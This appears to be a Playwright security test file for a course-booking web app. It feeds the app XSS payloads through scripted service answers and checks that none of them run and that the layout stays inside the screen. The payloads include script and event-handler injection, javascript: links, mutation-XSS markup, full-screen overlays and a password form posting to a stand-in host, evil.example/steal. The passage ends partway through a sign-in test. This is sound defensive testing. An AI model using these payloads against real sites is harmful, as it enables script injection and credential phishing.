/*
 * Feeds script-laden HTML, oversized text and script addresses to the app through scripted service
 * answers, then checks in a real browser that the content does nothing but show. A test starts the
 * recorder, sets its scenarios or stored session, opens the app and walks to the screen that shows
 * the field in question. Evidence gathers in two places: an array in the test process for dialogs
 * and popups, and globals on the page's window for payload numbers, policy reports and opened
 * addresses. The shared helpers read both, and also measure layout and tap targets inside the
 * page. The recorder has to be installed before the app opens, because its page part works as an
 * init script.
 */
import type { Locator, Page } from '@playwright/test';
import { expect, openCourse, seedSession, signIn, test, topPage, type LoggedRequest } from './fixtures';
import { seedAnswer, seedDetails, TRAINING } from './service_answers';
import { channelCard, COURSE, openMyCourse, openPolicyDialog, PAY_USER, PAYMENT_PATHS } from './payment_kit';

// What the services send is outside input. Every text and piece of HTML below tries to run code (each
// payload sets window.__pwned to its own number), to leave the app (javascript: links, forms, frames,
// <base>, <meta refresh>) or to cover it (fixed overlays, huge boxes). The app must show the harmless
// part, run nothing, keep every link outside itself and keep its layout inside the page.

const DETAILS = `${TRAINING}/app_trainingSite_trainingDetails.asp`;
const LIST = `${TRAINING}/app_trainingSite_SearchedList.asp`;
const BANNERS = `${TRAINING}/app_trainingSite_TrainingAds.asp`;
const CERTIFICATE = `${TRAINING}/app_trainingSite_verify_certificate.asp`;
const DROPDOWNS = `${TRAINING}/app_trainingSite_dropdowns.asp`;

/**
 * Four hundred letters without a break opportunity: a box that does not break inside words grows
 * past a phone-wide page, which the width checks then report.
 */
const LONG_WORD = 'W'.repeat(400);
/**
 * Shared by the payload and the assertion on opened addresses, so the two cannot drift apart.
 */
const OUTSIDE_LINK = 'https://evil.example/phish';

/** Service HTML carrying every trick we know of, around text that must survive. */
const HOSTILE_HTML = [
  '<p>Safe words stay</p>',
  '<script>window.__pwned = 1</script>',
  '<img src="x" onerror="window.__pwned = 2">',
  '<svg><script>window.__pwned = 3</script></svg>',
  '<svg onload="window.__pwned = 4"><circle r="10"/></svg>',
  '<a href="javascript:window.__pwned = 5">javascript link</a> ',
  '<a href=" JaVaScRiPt:window.__pwned = 6">spaced javascript link</a> ',
  `<a href="${OUTSIDE_LINK}" target="_top" onclick="window.__pwned = 7">outside link</a>`,
  '<iframe src="javascript:parent.__pwned = 8"></iframe>',
  '<iframe srcdoc="&lt;script&gt;parent.__pwned = 9&lt;/script&gt;"></iframe>',
  '<object data="javascript:parent.__pwned = 10"></object><embed src="javascript:parent.__pwned = 11">',
  '<form action="https://evil.example/steal" method="post"><input name="password" placeholder="Password">',
  '<button formaction="javascript:window.__pwned = 12">Send</button></form>',
  '<div style="position:fixed;inset:0;z-index:99999;background:#f00;width:100vw;height:100vh">overlay</div>',
  '<a href="https://evil.example/cover" style="position:absolute;top:0;left:0;width:100vw;height:100vh;display:block">cover</a>',
  '<p style="color:red;background:url(javascript:window.__pwned=13);margin-left:-500px">styled</p>',
  '<style>body { display: none } * { visibility: hidden }</style>',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<base href="https://evil.example/">',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned = 14">',
  '<noscript><p title="</noscript><img src=x onerror=window.__pwned=15>"></p></noscript>',
  '<details open ontoggle="window.__pwned = 16"><summary>s</summary></details>',
  '<input autofocus onfocus="window.__pwned = 17">',
  '<video><source onerror="window.__pwned = 18"></video>',
  '<p class="velnok-page" id="root">class and id are dropped</p>',
  `<p>${LONG_WORD}</p>`,
  `<pre>${'unbroken-preformatted-'.repeat(30)}</pre>`,
  '<img src="https://evil.example/huge.png" width="5000" height="40" alt="">',
  '<hr width="5000">',
  '<table width="3000"><tr><td width="3000">a wide table scrolls inside its own box</td></tr></table>',
  '<ul>'.repeat(12) + '<li>deep list</li>' + '</ul>'.repeat(12),
].join('\n');

/** A plain text field that would be markup if anything put it into the page as HTML. */
const HOSTILE_TEXT = `<img src=x onerror="window.__pwned=101">"><script>window.__pwned=102</script> ${LONG_WORD}`;
/**
 * The literal opening of the hostile text. Finding these characters in an element's text proves
 * they were set as text: parsed as HTML, they would have become a picture element and left no
 * characters behind. It must stay an exact prefix of the constant above.
 */
const TEXT_START = '<img src=x onerror="window.__pwned=101">';

/** Records what must never happen before the app loads: code run, dialogs, policy violations. */
async function watch(page: Page) {
  // Returned while still empty and filled later by the listeners below, so a test holds the live
  // array and can check it again at each stage.
  const events: string[] = [];
  // Once a dialog listener exists, Playwright leaves the dialog to it, and an open dialog blocks
  // the page. Dismissing it lets the test run on to its assertion, which then fails with the
  // recorded message instead of a timeout.
  page.on('dialog', (d) => {
    events.push('dialog ' + d.message());
    void d.dismiss();
  });
  page.on('popup', (p) => events.push('popup ' + p.url()));
  // Init scripts run in each new document ahead of the page's own scripts, so this must be
  // registered before the app is opened. The list starts empty again on every load.
  await page.addInitScript(() => {
    const w = window as unknown as { __violations: string[] };
    w.__violations = [];
    // The directive is written first in each entry, for example "img-src" followed by the blocked
    // address. The banner test relies on that order when it matches entries by their beginning.
    document.addEventListener('securitypolicyviolation', (e) =>
      w.__violations.push(`${e.effectiveDirective} ${e.blockedURI}`),
    );
  });
  return events;
}

/**
 * Undefined as long as no payload ran. Otherwise it is the number of the last payload that did,
 * which points straight to the markup or field that got through.
 */
const pwned = (page: Page) => page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned);
const violations = (page: Page) =>
  page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
/**
 * An absent hook object or list reads as an empty list, so "nothing was opened" can be asserted
 * before the first link is followed.
 */
const openedUrls = (page: Page) => page.evaluate(() => window.__velnokTest?.openedUrls ?? []);

/** Nothing ran; give late events (a picture's error, a focus) the time to fire first. */
async function nothingRan(page: Page, events: string[]) {
  // A fixed pause, because the absence of an event gives nothing to poll for: an immediate check
  // would pass before a failed picture load had fired its handler.
  await page.waitForTimeout(300);
  // Payloads placed in frames write to the parent or top window, so reading this one global covers
  // them too.
  expect(await pwned(page)).toBeUndefined();
  expect(events).toEqual([]);
}

/**
 * Where the visible page's layout leaves its box: a page that scrolls sideways, a box whose content is
 * wider than the box (a wide table inside service HTML and the banner carousel scroll or slide by design),
 * an element reaching past the page's sides, an element of service HTML taken out of the flow, and
 * anything of service HTML that could run, load or submit.
 */
async function layoutProblems(page: Page): Promise<string[]> {
  // The whole callback is serialised and run in the browser, so it can use only what it defines
  // itself. It returns sentences rather than a boolean, so that comparing with an empty array
  // prints each offender.
  return page.evaluate(() => {
    const width = document.documentElement.clientWidth;
    const problems: string[] = [];
    // Labels an element in a message by tag, route if it has one, and the first 40 characters of
    // its text, so the long filler word does not flood the failure output.
    const name = (el: Element) =>
      `${el.tagName.toLowerCase()}${el.getAttribute('data-route') ? `[${el.getAttribute('data-route')}]` : ''} "${(el.textContent ?? '').slice(0, 40)}"`;
    // Scroll widths are rounded to whole pixels while layout is fractional, hence the one pixel of
    // tolerance here and in the checks below. On a page 360 wide, 361 passes and 362 is reported.
    if (document.documentElement.scrollWidth > width + 1) {
      problems.push(`the page scrolls sideways (${document.documentElement.scrollWidth} > ${width})`);
    }
    const root = document.querySelector('.velnok-page:not([hidden])');
    // A missing page counts as a problem in itself; otherwise a blank screen would pass with an
    // empty list.
    if (!root) return ['no visible page'];
    // The carousel lays its slides side by side and a wide table scrolls in its own box, by design;
    // decorative parts (field outlines, measuring copies hidden from assistive technology, the ripple
    // of a tap) draw no text.
    const byDesign = (el: Element) =>
      el.closest('.swiper, [data-html-view] table, [aria-hidden="true"], .MuiTouchRipple-root') !== null;
    // The root is added by hand because querySelectorAll returns descendants only.
    for (const el of [root, ...root.querySelectorAll('*')]) {
      if (byDesign(el)) continue;
      const style = getComputedStyle(el);
      // A one-line text cut with an ellipsis, and a text field, scroll their text inside themselves.
      const scrollsOwnText =
        (style.textOverflow === 'ellipsis' && style.whiteSpace === 'nowrap') || el.matches('input, textarea');
      // Catches content that a box clips or scrolls, which the page's own scroll width would not
      // reveal. With visible overflow the content spills out instead, and the rectangle check
      // below measures the spilled elements themselves.
      if (style.overflowX !== 'visible' && !scrollsOwnText && el.scrollWidth > el.clientWidth + 1) {
        problems.push(`content wider than its box (${el.scrollWidth} > ${el.clientWidth}): ${name(el)}`);
      }
      const r = el.getBoundingClientRect();
      // Only left and right are compared, so elements further down a long page are judged as well.
      // Boxes without an area are skipped, since they cover nothing.
      if (r.width > 0 && r.height > 0 && (r.left < -1 || r.right > width + 1)) {
        problems.push(`reaches past the page (${Math.round(r.left)}..${Math.round(r.right)}): ${name(el)}`);
      }
    }
    // This second pass has no exemption by design: it also walks the tables that the first pass
    // skipped, so an attribute left on a table cell is still found.
    for (const view of root.querySelectorAll('[data-html-view]')) {
      for (const el of view.querySelectorAll('*')) {
        const position = getComputedStyle(el).position;
        // Judged by the computed value, so it does not matter whether the position came from an
        // inline style or a stylesheet. Absolute, fixed and sticky are reported, because such
        // elements could be laid over the app's own controls.
        if (position !== 'static' && position !== 'relative')
          problems.push(`${position} in service HTML: ${name(el)}`);
        for (const a of el.getAttributeNames()) {
          const value = el.getAttribute(a) ?? '';
          // The "on" prefix covers event handlers without listing them. A kept class or id would
          // let service HTML match the app's own styles and selectors: one payload carries the
          // page class and the id "root", and would otherwise be picked up as a page.
          if (a.startsWith('on') || a === 'class' || a === 'id' || a === 'target' || a === 'srcdoc') {
            problems.push(`attribute ${a} kept: ${name(el)}`);
          }
          // A list of what may stay, anchored at the first character: web addresses and the app's
          // own assets. Anything else is reported, including a script address with a leading space
          // or mixed case, and also an empty value.
          if ((a === 'href' || a === 'src') && !/^(https:\/\/|http:\/\/|assets\/)/i.test(value)) {
            problems.push(`${a}="${value}" kept: ${name(el)}`);
          }
          // Tests the style text for anything that moves, sizes or loads. A bare "color:red"
          // passes, while "margin-left:-500px" is reported even if it has no visible effect on
          // this screen.
          if (a === 'style' && /position|url|margin|width|height|z-index/i.test(value)) {
            problems.push(`style "${value}" kept: ${name(el)}`);
          }
        }
      }
      // Elements that run, load, submit or restyle. Looking for the elements themselves matters
      // because an empty frame or a stylesheet link might not disturb the layout checks at all.
      const forbidden = view.querySelectorAll(
        'script, iframe, object, embed, form, input, button, textarea, select, style, link, meta, base, svg, math, video, audio, source, details, noscript',
      );
      for (const el of forbidden) problems.push(`<${el.tagName.toLowerCase()}> kept in service HTML`);
    }
    return problems;
  });
}

/** The control is the element a tap at its centre reaches: nothing lies over it. */
async function reachable(page: Page, control: Locator) {
  // Must come first: the box and the hit test both work in viewport coordinates, and
  // elementFromPoint gives null for a point outside the viewport.
  await control.scrollIntoViewIfNeeded();
  const box = await control.boundingBox();
  expect(box).not.toBeNull();
  const hit = await control.evaluate(
    (el, p) => {
      const top = document.elementFromPoint(p.x, p.y);
      // A hit on a child, such as an icon or label inside the button, counts as reaching the
      // control. A hit on an ancestor or on a sibling does not, since the tap would then land on
      // something else.
      return top !== null && (el === top || el.contains(top));
    },
    { x: box!.x + box!.width / 2, y: box!.y + box!.height / 2 },
  );
  expect(hit).toBe(true);
}

type Json = Record<string, unknown>;

/** The seed's details of a course with every text the page shows replaced by an attack. */
async function hostileDetails(toId: string, tbId: string, user?: { userid: string; decodeid: string }) {
  // Starts from the seed's answer so that its structure stays one the app can read; only the
  // values are swapped. With a user given, the answer is requested for that account instead of a
  // guest.
  const answer = await seedDetails(toId, tbId, user);
  const data = answer['data'] as Json;
  data['Topic'] = HOSTILE_TEXT;
  data['UpperMessage'] = HOSTILE_TEXT;
  // The payload numbers here lie above 100, apart from those in the HTML constant, so a number
  // that shows up tells which field it came from.
  data['courseURL'] = 'javascript:window.__pwned=103';
  const keywords = data['keywords'] as Json;
  for (const key of ['Date', 'NoOfClassesOrSessions', 'Venue', 'ClassSchedule', 'Duration', 'TotalHours']) {
    keywords[key] = HOSTILE_TEXT;
  }
  // The same HTML goes into four fields because they surface on different screens: the
  // description's sections, and the policy page that the payment dialog leads to.
  data['Introduction'] = HOSTILE_HTML;
  data['Methodology'] = HOSTILE_HTML;
  data['Contents'] = HOSTILE_HTML;
  data['Policy'] = HOSTILE_HTML;
  // Left alone when the seed course has no instalment data, so a course without it does not gain a
  // feature it lacks.
  const emi = data['EMI_information'] as { Charge: Json[] } | undefined;
  if (emi) emi.Charge = [{ Duration: HOSTILE_TEXT, Amount: HOSTILE_TEXT }];
  (data['RelevantCourses'] as Json[])[0]!['topicName'] = HOSTILE_TEXT;
  // Two trainers cover two kinds of picture address: a script address, and a value whose leading
  // quote would end the attribute if markup were built by joining strings. The second also has an
  // empty profile and a hover handler on the occupation.
  data['TrainerInfo'] = [
    {
      trainerId: '1',
      trainerName: HOSTILE_TEXT,
      trainerImage: 'javascript:window.__pwned=104',
      trainerOccupation: HOSTILE_HTML,
      trainerDetails: HOSTILE_HTML,
    },
    {
      trainerId: '2',
      trainerName: 'Second trainer',
      trainerImage: '" onerror="window.__pwned=105',
      trainerOccupation: '<b onmouseover="window.__pwned=106">Trainer</b>',
      trainerDetails: '',
    },
  ];
  return answer;
}

/**
 * Checks a page that shows service HTML: nothing kept that could act, links stay outside the app.
 * (Policy reports are not counted here: Chromium reports the handlers and <base> it meets while the
 * sanitiser parses the HTML in its inert document, although nothing there can run.)
 */
async function serviceHtmlHolds(page: Page, events: string[], view: Locator) {
  // Also the proof that sanitising did not simply discard everything. Waiting for this text first
  // means the checks that follow look at rendered content, not at a page still loading.
  await expect(view.getByText('Safe words stay')).toBeVisible();
  await nothingRan(page, events);
  expect(await layoutProblems(page)).toEqual([]);
  // Taken before any link is touched, to be compared after all the clicks. Both are kept because a
  // screen change might show in only one of them.
  const route = await topPage(page).getAttribute('data-route');
  const address = page.url();

  // The link texts must survive and remain clickable, but with nothing behind them.
  await view.getByText('javascript link', { exact: true }).click();
  await view.getByText('spaced javascript link').click();
  expect(await openedUrls(page)).toEqual([]);

  await view.getByText('outside link').click();
  // The address is expected in the hook's list, not in a navigation. It is polled because opening
  // may finish after the click has returned.
  await expect.poll(() => openedUrls(page)).toEqual([OUTSIDE_LINK]);
  // In the payload this link is stretched over the whole screen. The earlier clicks landing on
  // their own targets, and this one landing on its text, show that it lies in the normal flow. The
  // list keeps click order, so it now holds two addresses.
  await view.getByText('cover', { exact: true }).click();
  await expect.poll(() => openedUrls(page)).toEqual([OUTSIDE_LINK, 'https://evil.example/cover']);
  // Empties the array in place, so code holding a reference to it sees the same emptied list. The
  // description test runs this helper twice in one page load, and the second run again starts by
  // expecting no opened address.
  await page.evaluate(() => window.__velnokTest!.openedUrls!.splice(0));

  await nothingRan(page, events);
  expect(page.url()).toBe(address);
  await expect(topPage(page)).toHaveAttribute('data-route', route!);
}

test.describe('hostile service content', () => {
  test('course description: sections, facts, prices, instalments and trainers', async ({
    page,
    openApp,
    fake,
  }) => {
    // Goes before the app is opened here and in the tests below: an init script added later would
    // miss the load, and the violation list would not exist.
    const events = await watch(page);
    await fake.scenario({ path: DETAILS, body: await hostileDetails('1002', '5002') });
    await openApp();
    await openCourse(page, '1002');
    // A locator is resolved anew at each use, so this means whichever page is visible at that
    // moment. That is why it works again after returning from the trainer page.
    const desc = topPage(page);
    await expect(desc.locator('h1')).toContainText(TEXT_START);
    await expect(desc.locator('[data-fact-chip]').first()).toContainText(TEXT_START);
    await expect(desc.locator('[data-relevant-course]').first()).toContainText(TEXT_START);
    await expect(desc.locator('[data-trainer-card]').first()).toContainText(TEXT_START);
    await serviceHtmlHolds(
      page,
      events,
      desc.getByRole('region', { name: 'Introduction' }).locator('[data-html-view]'),
    );

    // Unfolded, every section is still in its box.
    for (let i = 1; i <= 3; i++) {
      // An unfolded section's button changes its text, so the first remaining "Show more" belongs
      // to the next section. Waiting for exactly 1, then 2, then 3 "Show less" buttons keeps a
      // click from landing before the previous change is drawn.
      await desc.getByText('Show more').first().click();
      await expect(desc.getByText('Show less')).toHaveCount(i);
    }
    await nothingRan(page, events);
    // Measured again because the folded state may hide the wide parts of the HTML.
    expect(await layoutProblems(page)).toEqual([]);
    await reachable(page, desc.getByRole('button', { name: 'Back' }));
    await reachable(page, desc.getByRole('button', { name: 'Register' }));

    // The instalment and discount dialogs show the texts as texts, inside the screen.
    for (const chip of ['EMI', 'Discount']) {
      await desc.locator(`[data-price-chip="${chip}"]`).click();
      const dialog = page.getByRole('dialog');
      await expect(dialog).toContainText(TEXT_START);
      const box = (await dialog.boundingBox())!;
      expect(box.x).toBeGreaterThanOrEqual(0);
      expect(box.x + box.width).toBeLessThanOrEqual(page.viewportSize()!.width);
      await reachable(page, dialog.getByRole('button', { name: 'Okay' }));
      await dialog.getByRole('button', { name: 'Okay' }).click();
      // Waits until the dialog has left the document; while it is closing it could still take the
      // next chip's tap, and the dialog locator could match two elements.
      await expect(dialog).toHaveCount(0);
    }
    await nothingRan(page, events);

    // The trainer page: the name as text, the occupation and profile as cleaned HTML.
    await desc.locator('[data-trainer-card]').first().click();
    await expect(topPage(page)).toHaveAttribute('data-route', '/trainerDetails');
    await expect(topPage(page).locator('[data-trainer-name]')).toContainText(TEXT_START);
    // The first trainer's picture address is a script address, so the placeholder has to take its
    // place.
    await expect(topPage(page).locator('[data-trainer-photo="placeholder"]')).toBeVisible();
    await serviceHtmlHolds(page, events, topPage(page).locator('.trainer-profile'));
    await reachable(page, topPage(page).getByRole('button', { name: 'Back' }));
    await topPage(page).getByRole('button', { name: 'Back' }).click();
    await desc.locator('[data-trainer-card]').nth(1).click();
    await expect(topPage(page).locator('.trainer-occupation')).toHaveText('Trainer');
    // Exact text above shows that the bold element was parsed and not printed; hovering then gives
    // its mouse handler the chance to fire, had it been kept.
    await topPage(page).locator('.trainer-occupation').hover();
    await nothingRan(page, events);
  });

  test('the payment and refund policy page', async ({ page, openApp, fake }) => {
    const events = await watch(page);
    await signIn(page);
    // The id pair is the one that the default sign-in stores, so the scripted answer belongs to
    // the same account the app asks for.
    await fake.scenario({
      path: DETAILS,
      body: await hostileDetails('1001', '5001', { userid: '100234', decodeid: 'X9K2M7QF' }),
    });
    await openApp();
    await openCourse(page, '1001');
    await topPage(page).getByRole('button', { name: 'Make Payment' }).click();
    await page.getByRole('dialog').getByRole('button', { name: 'Refund Policy' }).click();
    await expect(topPage(page)).toHaveAttribute('data-route', '/policy');
    await serviceHtmlHolds(page, events, topPage(page).locator('main [data-html-view]'));
    await reachable(page, topPage(page).getByRole('button', { name: 'Back' }));
    await topPage(page).getByRole('button', { name: 'Back' }).click();
    await expect(topPage(page)).toHaveAttribute('data-route', '/trainingDesc');
  });

  test('a refused course shows the service message as a text', async ({ page, openApp, fake }) => {
    const events = await watch(page);
    await fake.scenario({
      path: DETAILS,
      body: { statuscode: '2', message: HOSTILE_TEXT, data: null, common: null },
    });
    await openApp();
    await topPage(page).locator('[data-home-card="Upcoming"]').getByRole('button').click();
    // Taps the row directly instead of using openCourse, which finishes by waiting for the
    // description's content; this answer carries no data to show there.
    await topPage(page)
      .locator('[role="tabpanel"]:not([hidden]) [data-course-row]')
      .first()
      .locator('button')
      .first()
      .click();
    const toast = page.getByRole('status');
    await expect(toast).toContainText(TEXT_START);
    const box = (await toast.boundingBox())!;
    expect(box.x + box.width).toBeLessThanOrEqual(page.viewportSize()!.width + 1);
    await nothingRan(page, events);
  });

  test('course list rows: titles, venues, dates, prices and tracks', async ({ page, openApp, fake }) => {
    const events = await watch(page);
    const list = await seedAnswer('/app_trainingSite_SearchedList.asp', listForm({ tstate: '1' }));
    const rows = list['data'] as Json[];
    // slice copies the array but not the rows, so these writes change the answer itself. Three
    // rows are altered and the others keep their seed values, which puts broken and ordinary rows
    // in one list.
    for (const row of rows.slice(0, 3)) {
      for (const key of ['Title', 'Venue', 'DisplayDate', 'Price', 'VatInfo']) row[key] = HOSTILE_TEXT;
      row['Track'] = '"><img src=x onerror=window.__pwned=107>';
    }
    list['totalCourses'] = '<b>45</b>';
    await fake.scenario({ path: LIST, body: list });
    await openApp();
    await topPage(page).locator('[data-home-card="Upcoming"]').getByRole('button').click();
    const first = topPage(page).locator('[role="tabpanel"]:not([hidden]) [data-course-row]').first();
    await expect(first).toContainText(TEXT_START);
    // Whatever the track field holds, the row's first picture must come from the app's own folder,
    // so the value never ends up as part of an address.
    await expect(first.locator('img').first()).toHaveAttribute('src', /^assets\/svgs\//);
    await nothingRan(page, events);
    expect(await layoutProblems(page)).toEqual([]);
    await reachable(page, first.getByRole('button', { name: 'Wishlist' }));
    await reachable(page, first.getByRole('button', { name: 'Register' }));
    await reachable(page, topPage(page).getByRole('button', { name: 'Back' }));
    await reachable(page, topPage(page).getByRole('button', { name: 'Filter' }));
    // Policy reports do count here, unlike on the screens with service HTML: these fields are
    // plain text, so none of them should reach the HTML parser or be requested as a resource.
    expect(await violations(page)).toEqual([]);
  });

  test('banners: titles and picture addresses', async ({ page, openApp, fake }) => {
    const events = await watch(page);
    // A picture that is itself a document with scripts. Its payloads write to the top window, so
    // they would be noticed even if the picture were opened as a frame.
    const svg = `data:image/svg+xml,${encodeURIComponent('<svg xmlns="http://www.w3.org/2000/svg" onload="top.__pwned=110"><script>top.__pwned=111</script></svg>')}`;
    // Five ways for a picture to be unusable: a script address, a quote that would end the
    // attribute, an inline picture with scripts, an unencrypted address, and a well-formed one on
    // a host under .invalid, a reserved ending that does not resolve.
    const addresses = [
      'javascript:window.__pwned=108',
      '" onerror="window.__pwned=109',
      svg,
      'http://evil.example/pixel.png',
      'https://evil.invalid/banner.png',
    ];
    await fake.scenario({
      path: BANNERS,
      body: {
        statuscode: '0',
        message: HOSTILE_TEXT,
        data: addresses.map((a) => ({
          title: HOSTILE_TEXT,
          image_url: a,
          training_url: 'javascript:window.__pwned=112',
        })),
        common: null,
      },
    });
    await openApp();
    await expect(topPage(page).locator('[data-banner-area="shown"]')).toBeVisible();
    await expect(topPage(page).locator('[data-home-card="Upcoming"]')).toContainText('45');
    await nothingRan(page, events);
    expect(await layoutProblems(page)).toEqual([]);
    // No picture could be shown: every slide keeps its stand-in, and the only thing the policy had to
    // refuse is a picture (not a script).
    const slides = topPage(page).locator('.swiper-slide');
    // A lower bound, not an exact count, because the carousel may hold more slides than banners.
    // The loop checks each slide present, extra ones included.
    expect(await slides.count()).toBeGreaterThanOrEqual(addresses.length);
    for (const slide of await slides.all()) {
      await expect(slide.locator('[data-picture-placeholder]')).toHaveCount(1);
    }
    // Also true for an empty list: the policy need not have refused anything, but whatever it
    // refused must have been a picture.
    expect((await violations(page)).every((v) => v.startsWith('img-src'))).toBe(true);
    // The banner's target is a script address, so a tap may neither open anything nor, as the next
    // lines check, leave the dashboard unusable.
    await topPage(page).locator('.swiper-slide-active').click();
    expect(await openedUrls(page)).toEqual([]);
    await reachable(page, topPage(page).locator('[data-home-card="Upcoming"]').getByRole('button'));
    await topPage(page).locator('[data-home-card="Upcoming"]').getByRole('button').click();
    await expect(topPage(page)).toHaveAttribute('data-route', '/allCourses');
    await nothingRan(page, events);
  });

  test('certificate: the unknown-code message and every field of the card', async ({
    page,
    openApp,
    fake,
  }) => {
    const events = await watch(page);
    // Limited to one use, so the first tap on Verify gets this refusal and the second tap gets the
    // full card scripted further down.
    await fake.scenario({
      path: CERTIFICATE,
      times: 1,
      body: { statuscode: '3', message: HOSTILE_TEXT, data: null, common: null },
    });
    await openApp();
    const tabs = topPage(page).getByRole('navigation', { name: 'Main' });
    await tabs.getByRole('button', { name: 'Verify' }).click();
    await topPage(page).getByLabel('Verification Code').fill('111111');
    // Narrowed to the main region and an exact name because the tab bar has a Verify button too.
    // The same locator serves for both lookups.
    const verify = topPage(page).getByRole('main').getByRole('button', { name: 'Verify', exact: true });
    await verify.click();
    await expect(topPage(page).getByRole('alert')).toContainText(TEXT_START);
    await nothingRan(page, events);
    expect(await layoutProblems(page)).toEqual([]);

    await fake.scenario({
      path: CERTIFICATE,
      body: {
        statuscode: '0',
        message: HOSTILE_TEXT,
        data: {
          traineeName: HOSTILE_TEXT,
          traineeImageURL: 'javascript:window.__pwned=113',
          verificationCode: '111111',
          courseTitle: HOSTILE_TEXT,
          trainingInstitute: HOSTILE_TEXT,
          fromDate: HOSTILE_TEXT,
          toDate: HOSTILE_TEXT,
          trainingDuration: HOSTILE_TEXT,
        },
        common: null,
      },
    });
    await verify.click();
    const card = topPage(page).locator('[data-certificate]');
    await expect(card.getByRole('heading')).toContainText(TEXT_START);
    await expect(card).toContainText('From: ' + TEXT_START);
    await nothingRan(page, events);
    expect(await layoutProblems(page)).toEqual([]);
    await reachable(page, card.getByRole('button', { name: 'Verify Another' }));
    await reachable(page, tabs.getByRole('button', { name: 'Home' }));
  });

  test("signed-in dashboard: the user's name and picture address", async ({ page, openApp }) => {
    const events = await watch(page);
    // These values come from the stored session, not from a service answer. signIn spreads its
    // extra values after the seed user's, so this name replaces the seed one while the ids stay.
    await signIn(page, 'wcuser', { name: HOSTILE_TEXT, userPicURL: 'javascript:window.__pwned=114' });
    await openApp();
    await expect(topPage(page).locator('[data-user-name]')).toContainText(TEXT_START);
    await expect(topPage(page).locator('[data-home-card="Upcoming"]')).toContainText('45');
    await nothingRan(page, events);
    expect(await layoutProblems(page)).toEqual([]);
    await reachable(page, topPage(page).getByRole('button', { name: 'Search' }));
  });

  test('search pick lists: industry, location and area names', async ({ page, openApp, fake }) => {
    const events = await watch(page);
    // Keys are what the lists show and values are what a search sends, so hostile keys can be
    // paired with ordinary ids. Areas are bare strings inside their location, so there the shown
    // text is itself the value sent.
    await fake.scenario({
      path: DROPDOWNS,
      body: {
        statuscode: '0',
        message: '',
        data: [
          {
            Industry: [{ key: HOSTILE_TEXT, value: '7' }],
            Track: [{ key: '<svg onload=window.__pwned=115>', value: '3' }],
            Duration: [],
            CourseType: [],
            Location: [{ key: HOSTILE_TEXT, value: '9', areas: [HOSTILE_TEXT, 'Area <i>two</i>'] }],
          },
        ],
        common: null,
      },
    });
    await openApp();
    await topPage(page).locator('[data-home-card="Upcoming"]').getByRole('button').click();
    await topPage(page).getByRole('button', { name: 'Filter' }).click();
    await expect(topPage(page)).toHaveAttribute('data-route', '/search');
    // Location comes before Area because the areas are nested in the location entry. Each name is
    // matched by its beginning only, which leaves room for a chosen value after the label.
    for (const label of ['Course by Industry', 'Location', 'Area']) {
      await topPage(page)
        .getByRole('combobox', { name: new RegExp('^' + label) })
        .click();
      const listbox = page.getByRole('listbox');
      await expect(listbox.getByRole('option').first()).toContainText(TEXT_START);
      const box = (await listbox.boundingBox())!;
      expect(box.x).toBeGreaterThanOrEqual(0);
      expect(box.x + box.width).toBeLessThanOrEqual(page.viewportSize()!.width + 1);
      await listbox.getByRole('option').first().click();
      // The list must be gone before the next one is opened, or the listbox locator could find the
      // old one.
      await expect(listbox).toBeHidden();
    }
    await nothingRan(page, events);
    expect(await layoutProblems(page)).toEqual([]);
    // The list was already loaded on the way to the filter; dropping those entries makes the count
    // below cover this search alone.
    await fake.clearRequests();
    await topPage(page).getByRole('button', { name: 'Search', exact: true }).click();
    await expect(topPage(page)).toHaveAttribute('data-route', '/allCourses');
    await expect.poll(async () => (await fake.requests(LIST)).length).toBe(2);
    const sent = (await fake.requests(LIST)).map((r: LoggedRequest) => Object.fromEntries(r.form));
    // Both requests carry the ids 7 and 9, not the hostile labels, while the area travels exactly
    // as the service supplied it, markup characters included.
    expect(sent.map((f) => [f['industry'], f['location'], f['area']])).toEqual([
      ['7', '9', HOSTILE_TEXT],
      ['7', '9', HOSTILE_TEXT],
    ]);
    await nothingRan(page, events);
  });
});

/** The fifteen list fields, for a guest's first page. */
function listForm(fill: Record<string, string>): Record<string, string> {
  const names = ['userId', 'decodeId', 'pageNo', 'tstate', 'relevant', 'keyword', 'industry', 'track'];
  const more = ['Duration', 'courseType', 'location', 'area', 'fromdate', 'todate', 'isEMICourses'];
  const form = Object.fromEntries([...names, ...more].map((n) => [n, '']));
  // Later spreads win, so a caller can override the page number as well. For { tstate: '1' } the
  // result has tstate and pageNo set to "1" and the other thirteen fields present but empty.
  return { ...form, pageNo: '1', ...fill };
}

// ---- Sign-in: the account service's names, addresses, pictures and messages ----

test.describe('hostile sign-in content', () => {
  const ACCOUNT = '/apps/myvelnok/v1';
  const LOOKUP = `${ACCOUNT}/app_signinprocess.asp`;
  const SOCIAL = `${ACCOUNT}/app_social_agent_log.asp`;
  const SIGN_IN = `${ACCOUNT}/apps_agent_log.asp`;
  // The common envelope of the account service's answers, so each test spells out only the status,
  // the message and the data.
  const answer = (statuscode: string, message: string, data: unknown) => ({
    statuscode,
    message,
    data,
    common: null,
  });
  const openSignIn = async (page: Page, openApp: (h?: Record<string, unknown>) => Promise<void>) => {
    // The hooks are in place before the app's code runs. The uid given here is the one the
    // linked-account entries further down carry as their social id.
    await openApp({
      storagePermission: 'granted',
      identity: { F: { user: { uid: 'fb-uid-2002', email: 'hasan.family@example.com' } } },
    });
    await topPage(page).getByRole('button', { name: 'Account' }).click();
    await expect(topPage(page)).toHaveAttribute('data-route', '/login');
  };
  // Does not wait for a result, since the outcome depends on the scripted answer: the password
  // screen, the code screen or an error under the field. The caller asserts which.
  const lookUp = async (page: Page, name: string) => {
    await topPage(page).getByRole('textbox', { name: 'Username, Email or Mobile No' }).fill(name);
    await topPage(page).getByRole('button', { name: 'Next', exact: true }).click();
  };

  test("password screen: the account's name and picture address", async ({ page, openApp, fake }) => {
    const events = await watch(page);
    // The "false" flag, a string, leads this account to the password screen; the next test answers
    // "true" and arrives at the code screen.
    await fake.scenario({
      path: LOOKUP,
      body: answer('0', HOSTILE_TEXT, [
        {
          userFullName: HOSTILE_TEXT,
          userId: '100234',
          imageurl: '" onerror="window.__pwned=120',
          isBlueCollar: 'false',
        },
      ]),
    });
    await openSignIn(page, openApp);
    await lookUp(page, 'wcuser');
    await expect(topPage(page)).toHaveAttribute('data-route', '/password');
    await expect(topPage(page).getByText(TEXT_START, { exact: false })).toBeVisible();
